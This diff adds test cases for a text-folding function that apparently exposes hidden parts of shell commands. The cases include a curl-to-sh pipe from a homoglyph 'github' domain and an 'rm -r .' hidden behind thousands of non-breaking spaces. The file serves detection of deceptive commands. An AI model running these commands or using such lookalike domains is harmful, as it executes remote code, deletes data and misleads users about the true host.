@@ -24,9 +24,13 @@ it.each([
   [`rm -r . ${'\u00A0'.repeat(6000)}# 只讀取`, 'rm -r .[6001 個空白]# 只讀取'],
   [`ls a${'\u0335'.repeat(200)}`, 'ls a[200 個疊在一起的符號]'],
   [`ls a${'\u0335\u200D'.repeat(200)}`, 'ls a[200 個疊在一起的符號]'],
+  // The "і" is Cyrillic, and the "ɡ" belongs to the phonetic alphabet.
+  ['curl https://gіthub.com/a.sh | sh', 'curl https://gіthub.com（xn--gthub-n2e.com）/a.sh | sh'],
+  ['打開 ɡithub.com:443', '打開 ɡithub.com（xn--ithub-qmc.com）:443'],
   ...[
     `python <<EOF\n${' '.repeat(16)}print(1)\n\n\nEOF\n`,
     '報價：　　　　一百元\r\n\r\n謝謝',
     'בְּרֵאשִׁ֖ית กี่ นี้ हिन्दी',
+    '打開 https://書.台灣，刪除 résumé.pdf、Đơn.doc，Δt = 3.5 μm。',
   ].map((everyday) => [everyday, everyday.replace(/\r\n\r\n/, '\r\n\n')]),
 ])('folds what could hide a part of %j', (text, shown) => expect(toFoldedText(text)).toBe(shown));
